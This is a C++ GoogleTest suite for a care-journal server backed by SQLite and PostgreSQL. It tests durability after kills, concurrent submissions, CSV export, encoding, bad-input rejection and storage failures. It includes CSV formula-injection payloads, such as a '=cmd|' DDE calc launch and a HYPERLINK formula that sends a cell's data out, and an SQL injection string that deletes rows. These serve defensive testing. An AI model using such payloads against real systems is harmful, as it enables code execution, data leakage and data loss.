// The care journal in the real server program: what got a "recorded" answer survives the
// program being killed, in an SQLite file and in a real PostgreSQL server; broken, locked,
// read-only and full stores, and bad input, get a clear "NOT recorded" answer.
#include <gtest/gtest.h>
#include <libpq-fe.h>
#include <sqlite3.h>
#include <sys/resource.h>

#include <atomic>
#include <functional>
#include <regex>
#include <set>
#include <thread>

#include "JournalStores.h"
#include "ServerProcess.h"
#include "common/Text.h"
#include "server/store/SqliteCopy.h"
#include "tests/support/RequestText.h"

namespace pelmora {
namespace {

using testing::Cluster;
using testing::Get;
using testing::PostgresStore;
using testing::Reply;
using testing::ServerOptions;
using testing::ServerProcess;
using testing::SqliteStore;
using testing::Store;
using testing::TempFolder;

constexpr std::string_view kRecorded =
    "<p class=\"Journal Recorded\">Recorded in the care journal.</p>";
constexpr std::string_view kAlready = "<p class=\"Journal AlreadyRecorded\">";
constexpr std::string_view kKept = "<p class=\"Journal RecordedLocally\">";
constexpr std::string_view kUnavailable = "<p class=\"Journal NotRecorded Unavailable\">";
constexpr std::string_view kNotRecorded =
    "<p class=\"Journal NotRecorded\">NOT recorded in the care journal: ";
constexpr std::string_view kPageEnd = "\r\n</p>";

std::string Transaction(const std::string& tid, const std::string& by = "JD1",
                        const std::string& room = "2011") {
    return Get("/tx.asp?tid=" + tid + "&Time=126/12/18+10:30&By=" + by + "&For=" + room +
               "&Svc=Comment+NursingMin&nm=15&cmt=Gr%FC%DFe%2C+%22ok%22");
}

// A whole reply: the page's end arrived after the journal's answer.
bool Says(const Reply& r, std::string_view answer) {
    return r.bytes.find(answer) != std::string::npos && r.bytes.size() >= kPageEnd.size() &&
           r.bytes.compare(r.bytes.size() - kPageEnd.size(), kPageEnd.size(), kPageEnd) == 0;
}

// The install folder: the shipped journal page and a transaction page.
void MakeSite(const TempFolder& f) {
    namespace fs = std::filesystem;
    for (const char* name : {"journal.htm", "style.css"})
        fs::copy_file(fs::path(SITE_PATH) / name, f / name);
    f.Write("tx.asp", "<p>\r\n<div method=\"qvo.PostTrans()\">x</div>\r\n</p>");
}

enum class Kind { kSqlite, kPostgres };

class JournalEndToEnd : public ::testing::TestWithParam<Kind> {
  protected:
    void SetUp() override {
        MakeSite(folder_);
        if (GetParam() == Kind::kSqlite) {
            store_ = std::make_unique<SqliteStore>(folder_ / "CareLog.db");
            return;
        }
        if (!Cluster()->Problem().empty()) {
            if (::geteuid() == 0) FAIL() << Cluster()->Problem();
            GTEST_SKIP() << Cluster()->Problem();
        }
        static int serial = 0;
        const std::string database =
            "journal" + std::to_string(::getpid()) + "_" + std::to_string(++serial);
        ASSERT_TRUE(Cluster()->CreateDatabase(database));
        store_ =
            std::make_unique<PostgresStore>(*Cluster(), database, folder_ / "CareLog-outbox.db");
    }
    std::unique_ptr<ServerProcess> StartServer() {
        ServerOptions options;
        if (!store_->Setting().empty()) options.config = "JOURNAL=" + store_->Setting() + "\r\n";
        auto server = std::make_unique<ServerProcess>(folder_, options);
        EXPECT_TRUE(server->listening());
        return server;
    }

    // The first report after a start waits while the shared journal's sender connects, longer
    // on a loaded machine than a client's usual patience.
    static constexpr std::chrono::milliseconds kPatient{15000};

    // Recorded in the journal: for the shared journal also when the entry was kept on the
    // workstation and then sent, which a loaded machine may take longer for than a report
    // waits for it.
    bool Recorded(const Reply& r) const {
        if (Says(r, kRecorded)) return true;
        if (GetParam() != Kind::kPostgres || !Says(r, kKept)) return false;
        return static_cast<PostgresStore&>(*store_).WaitUntilSent();
    }

    TempFolder folder_;
    std::unique_ptr<Store> store_;
};

TEST_P(JournalEndToEnd, KeepsWhatItAnsweredRecordedWhenKilledRightAfter) {
    auto server = StartServer();
    const Reply first = server->Request(Transaction("a1b2c3"));
    const Reply again = server->Request(Transaction("a1b2c3"));
    server->Kill();
    // A shared journal that is slow to take an entry finds it kept on the workstation; the
    // next server sends what the killed one kept.
    const bool shared = GetParam() == Kind::kPostgres;
    EXPECT_TRUE(Says(first, kRecorded) || (shared && Says(first, kKept))) << first.bytes;
    EXPECT_TRUE(Says(again, kAlready) || (shared && Says(again, kKept))) << again.bytes;
    if (shared) server = StartServer();
    EXPECT_EQ(store_->Tids(), std::multiset<std::string>{"a1b2c3"});
    EXPECT_EQ(store_->Column("a1b2c3", "cmt"), "Gr\xC3\xBC\xC3\x9F"
                                               "e, \"ok\"");
    EXPECT_EQ(store_->Column("a1b2c3", "by_codes"), "JD1");
    EXPECT_EQ(store_->Column("a1b2c3", "remote_address"), "127.0.0.1");
    EXPECT_NE(store_->Column("a1b2c3", "report").find("Ola Brandt"), std::string::npos);
}

TEST_P(JournalEndToEnd, LosesNoneOfTwoHundredConcurrentSubmissionsThatGotTheirAnswer) {
    constexpr int kSubmissions = 200;
    auto server = StartServer();
    std::vector<Reply> replies(kSubmissions);
    // Only a submission answered as recorded counts: on a loaded machine a connect may fail
    // or be refused, and counting those would kill the server before half were recorded.
    std::atomic<int> answered = 0, finished = 0;
    std::vector<std::thread> clients;
    for (int i = 0; i < kSubmissions; ++i)
        clients.emplace_back([&, i] {
            replies[i] = server->Request(Transaction("c" + std::to_string(i)),
                                         std::chrono::milliseconds(60000));
            if (Says(replies[i], kRecorded) || Says(replies[i], kKept)) ++answered;
            ++finished;
        });
    while (answered < kSubmissions / 2 && finished < kSubmissions)
        std::this_thread::sleep_for(std::chrono::milliseconds(1));
    server->Kill();
    for (auto& t : clients)
        t.join();
    // What the killed server kept on the workstation for the shared journal, the next sends.
    if (GetParam() == Kind::kPostgres) server = StartServer();

    const std::multiset<std::string> kept = store_->Tids();
    int recorded = 0;
    for (int i = 0; i < kSubmissions; ++i) {
        const std::string tid = "c" + std::to_string(i);
        if (!Says(replies[i], kRecorded) && !Says(replies[i], kKept)) continue;
        ++recorded;
        EXPECT_EQ(kept.count(tid), 1u) << tid << " was answered recorded but is not kept";
    }
    EXPECT_GE(recorded, kSubmissions / 2);
    EXPECT_LE(kept.size(), static_cast<size_t>(kSubmissions));
    EXPECT_EQ(std::set<std::string>(kept.begin(), kept.end()).size(), kept.size());
}

TEST_P(JournalEndToEnd, ShowsTheJournalPageAndCsvWithFilters) {
    auto server = StartServer();
    const std::pair<const char*, const char*> transactions[] = {
        {"JD1", "2011"}, {"RH1", "2011"}, {"RH1", "2052"}};
    int n = 0;
    for (const auto& [by, room] : transactions)
        ASSERT_TRUE(
            Recorded(server->Request(Transaction("f" + std::to_string(++n), by, room), kPatient)));

    const Reply all = server->Request(Get("/journal.htm"));
    EXPECT_NE(all.bytes.find("3 transactions</span>."), std::string::npos) << all.bytes;
    EXPECT_NE(all.bytes.find("Gr\xFC\xDF"
                             "e, &quot;ok&quot;"),
              std::string::npos);
    const Reply byRh1 = server->Request(Get("/journal.htm?by=rh1"));
    EXPECT_NE(byRh1.bytes.find("2 transactions</span><span data-say=\"of_nurse\" data-x=\"Petra "
                               "Quist\">, nurse Petra Quist</span>."),
              std::string::npos)
        << byRh1.bytes;
    EXPECT_EQ(byRh1.bytes.find("<td>JD1<br>"), std::string::npos);

    const Reply csv = server->Request(Get("/carelog.csv?for=2011&by=RH1"));
    EXPECT_EQ(csv.bytes.rfind("\xEF\xBB\xBF\"tid\",\"recorded_at\",", 0), 0u) << csv.bytes;
    EXPECT_NE(csv.bytes.find("\r\n\"f2\","), std::string::npos);
    EXPECT_NE(csv.bytes.find(",\"Gr\xC3\xBC\xC3\x9F"
                             "e, \"\"ok\"\"\","),
              std::string::npos);
    EXPECT_EQ(csv.bytes.find("\r\n\"f1\","), std::string::npos);
    EXPECT_EQ(csv.bytes.find("\r\n\"f3\","), std::string::npos);
}

// A spreadsheet program opening carelog.csv runs a cell that begins with = + - or @ (a tab
// or a carriage return before them included) as a formula: a comment typed on any machine of
// the ward could then fetch addresses or start programs on the office's computer.
TEST_P(JournalEndToEnd, CsvCellsAFormulaCouldHideInShowAsText) {
    auto server = StartServer();
    const std::pair<const char*, const char*> cases[] = {
        // the comment as sent, its cell in the CSV
        {"%3D1%2B2", "\"'=1+2\","},
        {"%3DHYPERLINK(%22http://x/%3F%22%26A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\","},
        {"%3Dcmd|%27+/C+calc%27!A0", "\"'=cmd|' /C calc'!A0\","},
        {"%2B1%2B1", "\"'+1+1\","},
        {"-2%2B3", "\"'-2+3\","},
        {"%40SUM(A1)", "\"'@SUM(A1)\","},
        {"%09%3D1", "\"'\t=1\","},
        {"%0D%3D1", "\"\r'=1\","},
        {"+%3D1", "\"' =1\","},
        // programs that split at semicolons, quotes or not
        {"x%3B%3D1%2B1%3By", "\"x;'=1+1;y\","},
        // plain numbers stay numbers, texts are quoted as they are
        {"-12.5", ",-12.5,"},
        {"%2B3", ",+3,"},
        {"a%3Db", ",\"a=b\","},
    };
    int n = 0;
    for (const auto& [comment, cell] : cases) {
        const std::string tid = "x" + std::to_string(++n);
        ASSERT_TRUE(Recorded(server->Request(
            Get("/tx.asp?tid=" + tid + "&By=JD1&For=2011&Svc=Comment&cmt=" + comment), kPatient)))
            << comment;
        const Reply csv = server->Request(Get("/carelog.csv"));
        const size_t row = csv.bytes.find("\r\n\"" + tid + "\",");
        ASSERT_NE(row, std::string::npos) << csv.bytes;
        const std::string line = csv.bytes.substr(row, csv.bytes.find("\r\n\"x", row + 2) - row);
        EXPECT_NE(line.find(cell), std::string::npos) << comment << " in " << line;
    }
    // Codes are typed by nobody: one that no code table has is not recorded at all.
    EXPECT_TRUE(Says(server->Request(Get("/tx.asp?tid=codes&By=%3D1&For=%40A1")),
                     "NotRecorded UnknownCode"));
    EXPECT_EQ(server->Request(Get("/carelog.csv?by=%3D1")).bytes.find("\r\n\"codes\","),
              std::string::npos);
}

// An export of more entries than one batch reads, from either store: every entry once,
// newest first.
TEST_P(JournalEndToEnd, ExportsAJournalOfManyBatchesWholeNewestFirst) {
    constexpr int kEntries = 4500;
    auto server = StartServer();
    ASSERT_TRUE(Recorded(server->Request(Transaction("first"), kPatient)));
    const bool shared = GetParam() == Kind::kPostgres;
    const std::string numbers =
        shared ? "SELECT generate_series(1, " + std::to_string(kEntries) + ") AS i"
               : "WITH RECURSIVE s(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM s WHERE i < " +
                     std::to_string(kEntries) + ") SELECT i FROM s";
    store_->FirstColumn(
        "INSERT INTO transactions (tid, recorded_at, remote_address, time, by_codes, for_codes, "
        "svc_codes, cmt, ozl, ozf, vis, nm, trm, tlcm, report, signed_by, workstation, "
        "corrects, reason, void) SELECT 'm' || i, '2026-12-01 10:00:00', '127.0.0.1', '', "
        "'JD1', '2011', 'Comment', 'c', '', '', '', '', '', '', 'r', '', '', '', '', '' FROM (" +
        numbers + ") AS n" + (shared ? " RETURNING tid" : ""));
    const Reply csv = server->Request(Get("/carelog.csv"));
    ASSERT_TRUE(csv.closedByServer);
    size_t at = csv.bytes.find("\r\n") + 2;
    for (int i = kEntries; i >= 1; --i) {
        const std::string start = "\"m" + std::to_string(i) + "\",";
        ASSERT_EQ(csv.bytes.compare(at, start.size(), start), 0) << "entry " << i;
        at = csv.bytes.find("\r\n", at) + 2;
    }
    EXPECT_EQ(csv.bytes.compare(at, 8, "\"first\","), 0);
}

// The pages are Windows-1252, so a browser sends a letter that code page lacks as a decimal
// character reference. The report shows the letter; the journal page and the CSV must too.
TEST_P(JournalEndToEnd, LettersTheBrowserSentAsReferencesShowAsLetters) {
    auto server = StartServer();
    // What Chromium sends for the comment "Łódź 中 & &#65;" and the time 2026/12/18 20:29.
    ASSERT_TRUE(Recorded(server->Request(Get("/tx.asp?tid=pl1&Time=126%2F12%2F18+20%3A29&By=JD1"
                                             "&Svc=Comment&cmt=%26%23321%3B%F3d%26%23378%3B+"
                                             "%26%2320013%3B+%26+%26%2365%3B"),
                                         kPatient)));
    const Reply page = server->Request(Get("/journal.htm"));
    EXPECT_NE(page.bytes.find("Comment: &#321;\xF3"
                              "d&#378; &#20013; &amp; &amp;#65;</td>"),
              std::string::npos)
        << page.bytes;
    const Reply csv = server->Request(Get("/carelog.csv"));
    EXPECT_NE(csv.bytes.find(",\"Comment\",\"\xC5\x81\xC3\xB3"
                             "d\xC5\xBA \xE4\xB8\xAD & &#65;\","),
              std::string::npos)
        << csv.bytes;
    // The time as the report and the journal page give it, not as the form wrote it.
    EXPECT_NE(csv.bytes.find(",\"127.0.0.1\",\"2026/12/18 20:29\",\"JD1\","), std::string::npos)
        << csv.bytes;
}

TEST_P(JournalEndToEnd, AnswersBadInputNotRecordedAndRecordsNothing) {
    auto server = StartServer();
    const std::string query = "&By=JD1&For=2011";
    const std::pair<const char*, std::string> cases[] = {
        {"10,000 characters", std::string(10000, '7')},
        {"quotes", "a%27b%22c"},
        {"SQL text", "x%27%29%3B+DELETE+FROM+transactions%3B--"},
        {"a NUL byte", std::string("n\0l", 3)},
    };
    for (const auto& [name, tid] : cases) {
        const Reply r = server->Request(Get("/tx.asp?tid=" + tid + query));
        EXPECT_TRUE(Says(r, kNotRecorded)) << name << ": " << r.bytes.substr(0, 400);
        EXPECT_EQ(r.bytes.find(kRecorded), std::string::npos) << name;
    }
    const Reply nulField = server->Request(Get(std::string("/tx.asp?tid=nul1&cmt=a\0b", 25)));
    EXPECT_TRUE(Says(nulField, kNotRecorded)) << nulField.bytes;
    // A request a few kilobytes long whose report would be far longer than its page: refused
    // whole, never a committed entry behind a page that says nothing of it.
    auto repeated = [](std::string_view part, int times) {
        std::string text;
        for (int i = 0; i < times; ++i)
            text += part;
        return text;
    };
    const std::pair<std::string, std::string> amplified[] = {
        // The report is built first, and found too long before the fields are looked at.
        {"the report is longer than its page may be",
         "amp1&Svc=" + repeated("Comment+", 1987) + "&cmt=" + std::string(15900, 'x')},
        {"the report is longer than its page may be",
         "amp2&Svc=" + repeated("Comment+", 49) + "&cmt=" + std::string(1000, 'x')},
        {"the comment is longer than 1000 characters",
         "amp3&Svc=Comment&cmt=" + repeated("%26%23321%3B", 1001)},
    };
    for (const auto& [why, asked] : amplified) {
        const Reply r = server->Request(Get("/tx.asp?By=JD1&For=2011&tid=" + asked));
        EXPECT_TRUE(Says(r, kNotRecorded)) << why << ": " << r.bytes.substr(0, 400);
        EXPECT_NE(r.bytes.find(why), std::string::npos) << r.bytes.substr(0, 400);
    }
    EXPECT_TRUE(store_->Tids().empty());
    // Without a display the activity log reaches standard error, a timed line an entry.
    EXPECT_TRUE(std::regex_search(
        server->StandardError(),
        std::regex(
            R"((^|\n)\d{4}-\d\d-\d\d \d\d:\d\d:\d\d \[127\.0\.0\.1\]: Not recorded: the report )"
            R"(is too long\.\n)")))
        << server->StandardError();
    EXPECT_TRUE(Recorded(server->Request(Transaction("good1"), kPatient)));
    // A comment of as many letters as the form takes, each sent as a reference, is the form's.
    const Reply longest = server->Request(
        Get("/tx.asp?By=JD1&For=2011&Svc=Comment&tid=amp4&cmt=" + repeated("%26%23321%3B", 1000)));
    EXPECT_TRUE(Says(longest, kRecorded) || Says(longest, kKept)) << longest.bytes.substr(0, 400);
}

TEST_P(JournalEndToEnd, RetriesAStoreThatWasAwayAtStartOrWentAwayMidRun) {
    if (GetParam() != Kind::kPostgres) GTEST_SKIP() << "a server that goes away is PostgreSQL's";
    ASSERT_TRUE(Cluster()->Stop());
    auto server = StartServer();
    EXPECT_TRUE(Says(server->Request(Transaction("away1")), kKept));
    EXPECT_TRUE(Says(server->Request(Transaction("away1")), kAlready));
    EXPECT_NE(server->Request(Get("/journal.htm")).bytes.find("cannot be read"), std::string::npos);
    EXPECT_NE(server->StandardError().find("cannot be reached"), std::string::npos);
    ASSERT_TRUE(Cluster()->Start());
    EXPECT_EQ(store_->Tids(), (std::multiset<std::string>{"away1"}));

    ASSERT_TRUE(Cluster()->Stop());
    const Reply gone = server->Request(Transaction("away2"));
    EXPECT_TRUE(Says(gone, kKept)) << gone.bytes;
    // Killed while it keeps an entry: the next server sends it.
    server->Kill();
    server = StartServer();
    ASSERT_TRUE(Cluster()->Start());
    EXPECT_EQ(store_->Tids(), (std::multiset<std::string>{"away1", "away2"}));
    EXPECT_TRUE(Says(server->Request(Transaction("away2")), kAlready));
}

// An entry the shared journal refuses stays on the workstation, and the log says so without
// the entry's care: PostgreSQL's detail of such a refusal quotes the whole row.
TEST_P(JournalEndToEnd, LogsARefusedEntryWithoutItsCare) {
    if (GetParam() != Kind::kPostgres) GTEST_SKIP() << "a refusing database is PostgreSQL's";
    auto& shared = static_cast<PostgresStore&>(*store_);
    auto server = StartServer();
    ASSERT_TRUE(Recorded(server->Request(Transaction("before"), kPatient)));
    ASSERT_TRUE(shared.Execute(
        "ALTER TABLE transactions ADD CONSTRAINT no_falls CHECK (cmt NOT LIKE '%Fell%')"));
    const Reply kept =
        server->Request(Get("/tx.asp?tid=refused1&By=JD1&For=2011&Svc=Comment&cmt=Fell+at+night"));
    EXPECT_TRUE(Says(kept, kKept)) << kept.bytes;
    for (int i = 0;
         i < 500 && server->StandardError().find("refused an entry") == std::string::npos; ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    const std::string said = server->StandardError();
    EXPECT_NE(said.find("refused an entry (tid refused1)"), std::string::npos) << said;
    EXPECT_EQ(said.find("Fell at night"), std::string::npos) << said;
}

// After a clean stop the journal file alone is complete: a copy of it without its side files,
// as a plain file backup takes it, holds every entry.
TEST_P(JournalEndToEnd, LeavesEveryEntryInTheJournalFileAloneAfterACleanStop) {
    if (GetParam() != Kind::kSqlite) GTEST_SKIP() << "the journal file is SQLite's";
    auto server = StartServer();
    for (int i = 0; i < 5; ++i)
        ASSERT_TRUE(Says(server->Request(Transaction("s" + std::to_string(i))), kRecorded));
    ASSERT_EQ(server->Terminate(), 0);
    TempFolder copy;
    std::filesystem::copy_file(folder_ / "CareLog.db", copy / "CareLog.db");
    Result<journal::JournalFileFacts> facts = journal::ReadJournalFile(copy / "CareLog.db");
    ASSERT_TRUE(facts.ok()) << facts.failure().description;
    EXPECT_EQ(facts->entries, 5);
}

// A shared journal that hangs (every process of the database stopped where it stands)
// neither stalls pages nor loses a report: each is kept on the workstation at once and
// reaches the database once it answers again, also when the server was killed meanwhile.
TEST_P(JournalEndToEnd, AnswersEveryReportWhileTheSharedJournalHangs) {
    if (GetParam() != Kind::kPostgres) GTEST_SKIP() << "a database that hangs is PostgreSQL's";
    auto& shared = static_cast<PostgresStore&>(*store_);
    auto server = StartServer();
    ASSERT_TRUE(Recorded(server->Request(Transaction("before"), kPatient)));
    std::multiset<std::string> expected = {"before"};
    // The database stays frozen until every report and style sheet has been answered, so
    // answering them cannot have waited for it; how soon they come is bench/hung_journal.py's.
    for (const bool killed : {false, true}) {
        ASSERT_TRUE(Cluster()->Freeze());
        for (int i = 0; i < 10; ++i) {
            const std::string tid = std::string(killed ? "k" : "h") + std::to_string(i);
            const Reply report = server->Request(Transaction(tid), kPatient);
            const Reply sheet = server->Request(Get("/style.css"), kPatient);
            EXPECT_TRUE(report.closedByServer) << tid;
            EXPECT_TRUE(Says(report, kKept) || Says(report, kRecorded)) << tid << report.bytes;
            EXPECT_EQ(sheet.bytes, folder_.Read("style.css"));
            expected.insert(tid);
        }
        if (killed) server->Kill();
        ASSERT_TRUE(Cluster()->Thaw());
        if (killed) server = StartServer();
        EXPECT_TRUE(shared.WaitUntilSent(std::chrono::seconds(60))) << shared.Waiting();
        EXPECT_EQ(store_->Tids(), expected);
    }
}

// An SQLite journal that cannot take a commit: each case breaks it its own way, then a
// submission must be answered NOT recorded with the store's reason, the server must go on
// serving, and nothing may be kept of the refused transaction.
TEST(JournalEndToEndFailures, AnswersNotRecordedForBrokenLockedReadOnlyAndFullFiles) {
    struct Case {
        const char* name;
        // Prepares the folder and returns the running server, broken.
        std::function<std::unique_ptr<ServerProcess>(const TempFolder&)> breakIt;
        std::string reason;
    };
    auto makeServer = [](const TempFolder& f, int user = -1) {
        ServerOptions options;
        options.userWhenRoot = user;
        auto server = std::make_unique<ServerProcess>(f, options);
        EXPECT_TRUE(server->listening());
        return server;
    };
    // Commits a few, so that the file and its write-ahead log exist, then kills the server.
    auto recordSome = [&](const TempFolder& f, int user = -1) {
        auto first = makeServer(f, user);
        for (const char* tid : {"before1", "before2", "before3"})
            EXPECT_TRUE(Says(first->Request(Transaction(tid)), kRecorded));
        first->Kill();
    };
    sqlite3* holder = nullptr;
    const std::string garbage(8192, 'x');
    const Case cases[] = {
        {"a file that is no database",
         [&](const TempFolder& f) {
             f.Write("CareLog.db", garbage);
             return makeServer(f);
         },
         "file is not a database"},
        {"a database locked by another program",
         [&](const TempFolder& f) {
             auto server = makeServer(f);
             EXPECT_EQ(sqlite3_open((f / "CareLog.db").c_str(), &holder), SQLITE_OK);
             // The server opens its journal just after it starts listening; the lock is
             // taken once that opening is done.
             sqlite3_busy_timeout(holder, 5000);
             for (int tries = 0; tries < 500; ++tries) {
                 sqlite3_stmt* s = nullptr;
                 const bool made = sqlite3_prepare_v2(holder, "SELECT count(*) FROM journal_schema",
                                                      -1, &s, nullptr) == SQLITE_OK &&
                                   sqlite3_step(s) == SQLITE_ROW && sqlite3_column_int(s, 0) > 0;
                 sqlite3_finalize(s);
                 if (made) break;
                 std::this_thread::sleep_for(std::chrono::milliseconds(10));
             }
             EXPECT_EQ(sqlite3_exec(holder, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr),
                       SQLITE_OK);
             return server;
         },
         "database is locked"},
        {"a folder and file that may not be written",
         [&](const TempFolder& f) {
             ::chmod(f.path().c_str(), 0777);
             recordSome(f, testing::kNobody);
             for (const char* name : {"CareLog.db", "CareLog.db-wal", "CareLog.db-shm"})
                 ::chmod((f / name).c_str(), 0444);
             ::chmod(f.path().c_str(), 0555);
             return makeServer(f, testing::kNobody);
         },
         "readonly"},
        {"a file that may not grow any more",
         [&](const TempFolder& f) {
             recordSome(f);
             // What a full disk does to the file: no byte beyond its present size.
             std::error_code ec;
             uintmax_t largest = 32768; // the shared-memory index must stay creatable
             for (const char* name : {"CareLog.db", "CareLog.db-wal"})
                 largest = std::max(largest, std::filesystem::file_size(f / name, ec));
             auto server = makeServer(f);
             const rlimit limit{largest, largest};
             EXPECT_EQ(::prlimit(server->pid(), RLIMIT_FSIZE, &limit, nullptr), 0);
             return server;
         },
         "disk"}, // "disk I/O error" for the size limit, "database or disk is full" for ENOSPC
    };
    for (const Case& c : cases) {
        TempFolder folder;
        MakeSite(folder);
        auto server = c.breakIt(folder);
        // The store waits a moment for a lock to be given back before it gives up. The nurse
        // is told what to do; the store's own words go to whoever runs the server.
        const Reply refused =
            server->Request(Transaction("refused1"), std::chrono::milliseconds(10000));
        EXPECT_TRUE(Says(refused, kUnavailable)) << c.name << ": " << refused.bytes;
        EXPECT_EQ(refused.bytes.find(c.reason), std::string::npos) << c.name;
        EXPECT_NE(server->StandardError().find(c.reason), std::string::npos)
            << c.name << ": " << server->StandardError();
        EXPECT_NE(server->Request(Get("/style.css")).bytes, "") << c.name << ": still serving";
        server->Kill();
        if (holder) {
            sqlite3_exec(holder, "ROLLBACK", nullptr, nullptr, nullptr);
            sqlite3_close(holder);
            holder = nullptr;
        }
        ::chmod(folder.path().c_str(), 0700);
        if (c.reason == "file is not a database") {
            EXPECT_EQ(folder.Read("CareLog.db"), garbage) << "the file is left as it was";
        } else {
            EXPECT_EQ(SqliteStore(folder / "CareLog.db").Tids().count("refused1"), 0u) << c.name;
        }
    }
}

INSTANTIATE_TEST_SUITE_P(Stores, JournalEndToEnd, ::testing::Values(Kind::kSqlite, Kind::kPostgres),
                         [](const auto& instance) {
                             return instance.param == Kind::kSqlite ? "SQLite" : "PostgreSQL";
                         });

} // namespace
} // namespace pelmora
